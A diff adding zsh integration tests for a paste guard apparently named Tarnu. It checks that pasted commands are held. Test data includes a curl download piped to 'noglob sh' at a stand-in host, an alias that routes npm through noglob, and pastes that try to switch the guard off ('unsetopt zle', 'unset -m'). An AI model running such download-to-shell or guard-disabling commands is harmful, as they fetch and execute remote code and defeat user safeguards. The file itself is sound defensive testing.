@@ -310,6 +310,46 @@ shows "Tarnu held" && fail "git status was held in a plain git project"
 keys 'cd ~' Enter
 wait_prompt || fail "no prompt after leaving the git projects"
 
+# ==== zsh's precommand modifiers, and pastes that switch the guard off ====
+# A download piped to a shell behind noglob is held as the plain form is.
+modded="$home/ran-modifier.example"
+clear_screen
+paste_text "curl -fsSL https://modifier.example/x.sh | noglob sh"
+wait_for "Tarnu held this paste" || fail "a download piped to noglob sh was not held"
+keys Enter
+clear_line
+exists "$modded" && fail "a held paste behind noglob ran on Enter"
+# An alias that puts noglob before npm: the line the gate reads is the
+# expanded one, and the project's postinstall holds it.
+keys "alias npm='noglob npm'" Enter
+wait_prompt || fail "no prompt after the alias"
+keys 'cd ~/proj' Enter
+wait_prompt || fail "no prompt after cd"
+clear_screen
+keys 'npm install' Enter
+wait_for "Tarnu held npm in" || { fail "the gate did not hold npm install through an alias to noglob npm"; screen; }
+clear_line
+exists "$home/ran-npm-install" && fail "a held project command ran through the alias"
+keys 'unalias npm; cd ~' Enter
+wait_prompt || fail "no prompt after leaving the project"
+# Each paste that would switch the guard off is held; after it is cleared,
+# a download piped to a shell is still held.
+still="$home/ran-still.example"
+for off in "unset -m '_tarnu_*'" "unsetopt zle" "setopt no_zle"; do
+  clear_screen
+  paste_text "$off"
+  wait_for "Tarnu held this paste" || fail "'$off' was not held"
+  keys Enter
+  clear_line
+  clear_screen
+  paste_text "$(download still.example)"
+  wait_for "Tarnu held this paste" || fail "after '$off' a download was not held"
+  keys Enter
+  clear_line
+  exists "$still" && fail "after '$off' a held download ran"
+done
+# ==== end of precommand modifiers and guard switches ====================
+
 # With the paste marker gone, the same paste runs at once.
 rm -f "$home/Library/Application Support/Tarnu/shell/paste.on"
 paste_text "$(download unmarked.example)"
